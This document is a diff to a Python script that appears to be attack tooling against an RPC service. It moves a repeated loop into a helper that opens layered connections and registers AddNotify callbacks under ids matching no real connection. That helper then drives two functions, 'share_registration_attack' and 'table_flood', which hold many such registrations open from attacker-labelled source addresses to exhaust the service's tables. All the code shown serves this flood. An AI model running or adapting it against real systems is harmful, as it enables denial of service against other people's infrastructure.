@@ -1394,6 +1394,15 @@ def whole_round(extended=False, timeout=5.0):
         return float("inf"), 0, True
     except Exception:
         return float("inf"), 0, False
+def register_names(c, names):
+    """On a layered connection: under each of `names` new names, an
+    AddNotify naming a callback id that is no connection."""
+    for seq in range(1, names + 1):
+        c.send(LAYERED, connect_record(uuid.uuid4(), uuid.uuid4()))
+        body, _ = rpc_body(1, ADD_NOTIFY, uuid.uuid4().bytes_le)
+        c.send(LAYERED, resend_data(seq, adapter_message(RPC_TYPE, body)))
+
+
 def share_registration_attack(connections=SHARE_CONNECTIONS, quick=4, names=4, hold=5.0):
     """From ATTACKER: layered connections that each register under `names`
     names (callback ids that are no connection), hold them for `hold` s,
@@ -1405,10 +1414,7 @@ def share_registration_attack(connections=SHARE_CONNECTIONS, quick=4, names=4, h
             c = None
             try:
                 c = Conn(RPC_PORT, timeout=5, source=ATTACKER)
-                for seq in range(1, names + 1):
-                    c.send(LAYERED, connect_record(uuid.uuid4(), uuid.uuid4()))
-                    body, _ = rpc_body(1, ADD_NOTIFY, uuid.uuid4().bytes_le)
-                    c.send(LAYERED, resend_data(seq, adapter_message(RPC_TYPE, body)))
+                register_names(c, names)
                 stop.wait(hold)
             except Exception:
                 stop.wait(0.2)
@@ -1802,10 +1808,7 @@ def table_flood(addresses, displays_each, connections_each=0, names=4):
             c = None
             try:
                 c = Conn(RPC_PORT, timeout=5, source=source)
-                for seq in range(1, names + 1):
-                    c.send(LAYERED, connect_record(uuid.uuid4(), uuid.uuid4()))
-                    body, _ = rpc_body(1, ADD_NOTIFY, uuid.uuid4().bytes_le)
-                    c.send(LAYERED, resend_data(seq, adapter_message(RPC_TYPE, body)))
+                register_names(c, names)
                 stop.wait(5)
             except Exception:
                 stop.wait(0.2)
